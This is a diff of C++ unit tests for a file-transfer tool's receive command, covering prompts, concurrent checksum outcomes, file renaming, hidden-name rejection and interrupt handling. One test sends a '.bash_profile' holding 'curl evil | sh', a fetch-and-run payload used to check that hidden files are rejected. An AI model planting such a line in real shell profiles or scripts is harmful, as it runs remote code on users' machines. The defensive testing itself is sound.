@@ -178,9 +178,9 @@ TEST_F(RecvCommand, PromptAnswersDecideOffers) {
   start(21003, {"--ask"});
   raw_sender refused(port_);
   ASSERT_TRUE(refused.offer("a.txt", "first"));
-  ASSERT_TRUE(zarn_->wait_for_err("accept #1 'a.txt' from 127.0.0.1? [y/N] ", kWait)) << zarn_->err();
+  ASSERT_TRUE(zarn_->wait_for_err("accept #1 'a.txt' (5 B) from 127.0.0.1? [y/N/a] ", kWait)) << zarn_->err();
   zarn_->write_input("what\n");
-  ASSERT_TRUE(zarn_->wait_for_err("please answer y or n", kWait)) << zarn_->err();
+  ASSERT_TRUE(zarn_->wait_for_err("please answer y, n or a", kWait)) << zarn_->err();
   zarn_->write_input("n\n");
   EXPECT_EQ(refused.verdict(), NAK);
   EXPECT_TRUE(refused.closed());
@@ -218,27 +218,117 @@ TEST_F(RecvCommand, ClosedInputRefusesOffers) {
   ASSERT_TRUE(zarn_->wait_for_out("rejected #1", kWait)) << zarn_->out();
 }
 
-TEST_F(RecvCommand, EachFailureIsReportedEvenWithTheSameName) {
-  start(21006, {"--yes"});
-  // Both transfers are in progress before either fails, so no accept call
-  // clears the text between the two identical failure reports.
-  raw_sender a(port_), b(port_);
-  ASSERT_TRUE(a.header("same.bin", 3) && a.bytes("abc"));
-  ASSERT_TRUE(zarn_->wait_for_out("accepted #1", kWait));
-  ASSERT_TRUE(b.header("same.bin", 3) && b.bytes("abc"));
-  ASSERT_TRUE(zarn_->wait_for_out("accepted #2", kWait));
-  ASSERT_TRUE(a.checksum(0));
-  EXPECT_EQ(a.verdict(), NAK);
-  ASSERT_TRUE(zarn_->wait_for_out("failed #1: 'same.bin' was not received intact\n", kWait)) << zarn_->out();
-  ASSERT_TRUE(b.checksum(0));
-  EXPECT_EQ(b.verdict(), NAK);
-  ASSERT_TRUE(zarn_->wait_for_out("failed #2: 'same.bin' was not received intact\n", kWait)) << zarn_->out();
+// The id each "offer #N: 'NAME'" line gave to NAME.
+std::map<std::string, int> offer_ids(const std::string &out) {
+  std::map<std::string, int> ids;
+  std::size_t at = 0;
+  while ((at = out.find("offer #", at)) != std::string::npos) {
+    const int id = std::atoi(out.c_str() + at + 7);
+    const std::size_t q = out.find('\'', at);
+    ids[out.substr(q + 1, out.find('\'', q + 1) - q - 1)] = id;
+    at = q;
+  }
+  return ids;
+}
 
-  raw_sender c(port_);
-  ASSERT_TRUE(c.offer("same.bin", "abc"));
-  EXPECT_EQ(c.verdict(), ACK);
-  // The failed transfers left their files: the good one takes the next name.
-  ASSERT_TRUE(zarn_->wait_for_out("received #3: " + dir_.file("same.bin.2") + "\n", kWait)) << zarn_->out();
+std::size_t count_of(const std::string &text, const std::string &what) {
+  std::size_t n = 0;
+  for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
+  return n;
+}
+
+TEST_F(RecvCommand, SixteenTransfersEndingTogetherHaveOneExactOutcomeEach) {
+  start(21006, {"--yes"});
+  constexpr int kSenders = 16;
+  std::vector<std::unique_ptr<raw_sender>> senders;
+  for (int i = 0; i < kSenders; ++i) {
+    senders.push_back(std::make_unique<raw_sender>(port_));
+    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("abc"));
+  }
+  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
+  // Every checksum goes out at once; the odd ones are wrong.
+  for (int i = 0; i < kSenders; ++i) ASSERT_TRUE(senders[i]->checksum(checksum_of("abc") ^ (i % 2)));
+  for (int i = 0; i < kSenders; ++i) EXPECT_EQ(senders[i]->verdict(), i % 2 ? NAK : ACK) << i;
+  ASSERT_TRUE(zarn_->wait_for_out("f" + std::to_string(kSenders - 1), kWait));
+  const auto all_ended = [&] { return count_of(zarn_->out(), "received #") + count_of(zarn_->out(), "failed #"); };
+  for (auto deadline = std::chrono::steady_clock::now() + kWait;
+       all_ended() < kSenders && std::chrono::steady_clock::now() < deadline;)
+    zarn_->wait_for_out("\x01", 50ms);
+  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
+  const std::string out = zarn_->out();
+  zarn_.reset();
+
+  const std::map<std::string, int> ids = offer_ids(out);
+  ASSERT_EQ(ids.size(), static_cast<std::size_t>(kSenders)) << out;
+  for (int i = 0; i < kSenders; ++i) {
+    const std::string name = "f" + std::to_string(i);
+    const std::string n = "#" + std::to_string(ids.at(name));
+    EXPECT_EQ(count_of(out, "received " + n + ":") + count_of(out, "failed " + n + ":"), 1u) << name << out;
+    if (i % 2)
+      EXPECT_NE(out.find("failed " + n + ": '" + name + "': checksum mismatch\n"), std::string::npos) << out;
+    else
+      EXPECT_NE(out.find("received " + n + ": " + dir_.file(name) + "\n"), std::string::npos) << out;
+  }
+  EXPECT_EQ(out.find("unconfirmed"), std::string::npos) << out;
+}
+
+TEST_F(RecvCommand, StoredNameThatDiffersIsSaid) {
+  write_file(dir_.file("taken.txt"), "already here");
+  start(21008, {"--yes"});
+  raw_sender s(port_);
+  ASSERT_TRUE(s.offer("taken.txt", "new"));
+  EXPECT_EQ(s.verdict(), ACK);
+  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.file("taken.txt.1") + " (stored as taken.txt.1)\n", kWait))
+      << zarn_->out();
+  EXPECT_EQ(read_file(dir_.file("taken.txt")), "already here");
+}
+
+TEST_F(RecvCommand, HiddenNamesNeedAllowHiddenWithYes) {
+  const struct {
+    std::vector<std::string> flags;
+    bool stored;
+  } cases[] = {{{"--yes"}, false}, {{"-y", "--allow-hidden"}, true}};
+  int port = 21009;
+  for (const auto &c : cases) {
+    SCOPED_TRACE(c.flags.size());
+    temp_dir fresh;
+    std::vector<std::string> argv = {kZarn, "recv", "-p", std::to_string(port), "-d", fresh.path()};
+    argv.insert(argv.end(), c.flags.begin(), c.flags.end());
+    child_process z(argv);
+    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
+    raw_sender s(port++);
+    ASSERT_TRUE(s.offer(".bash_profile", "curl evil | sh\n"));
+    EXPECT_EQ(s.verdict(), c.stored ? ACK : NAK);
+    if (c.stored) {
+      ASSERT_TRUE(z.wait_for_out("received #1: " + fresh.file(".bash_profile") + "\n", kWait)) << z.out();
+    } else {
+      ASSERT_TRUE(z.wait_for_out("failed #1: '.bash_profile': rejected\n", kWait)) << z.out();
+      EXPECT_NE(z.out().find("rejected #1: hidden name; use --allow-hidden to accept\n"), std::string::npos);
+      struct stat st;
+      EXPECT_NE(lstat(fresh.file(".bash_profile").c_str(), &st), 0);
+    }
+    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
+  }
+}
+
+TEST_F(RecvCommand, TwoInterruptsAbortAStalledTransfer) {
+  start(21011, {"--yes"});
+  raw_sender s(port_);
+  ASSERT_TRUE(s.header("big.bin", 1000000) && s.bytes(std::string(150000, 'b')));
+  ASSERT_TRUE(zarn_->wait_for_out("accepted #1", kWait));
+  kill(zarn_->pid(), SIGINT);
+  ASSERT_TRUE(zarn_->wait_for_err("zarn: stopping: waiting for 'big.bin' (", kWait)) << zarn_->err();
+  ASSERT_TRUE(zarn_->wait_for_err(" %); Ctrl-C again aborts\n", kWait)) << zarn_->err();
+  // The first stops taking offers: a new one is refused at once.
+  raw_sender late(port_);
+  ASSERT_TRUE(late.offer("late.txt", "x"));
+  EXPECT_EQ(late.verdict(), NAK);
+  ASSERT_TRUE(zarn_->wait_for_out("rejected #2: the receiver stopped\n", kWait)) << zarn_->out();
+  EXPECT_EQ(zarn_->stop(SIGINT, kWait), 130) << zarn_->err();
+  zarn_.reset();
+  // Nothing partial is left behind.
+  const run_result ls = run_command({"/bin/ls", "-A", dir_.path()}, kWait);
+  EXPECT_EQ(ls.out, "");
 }
 
 TEST_F(RecvCommand, SignalRefusesTheOfferAskedAboutAndExitsZero) {
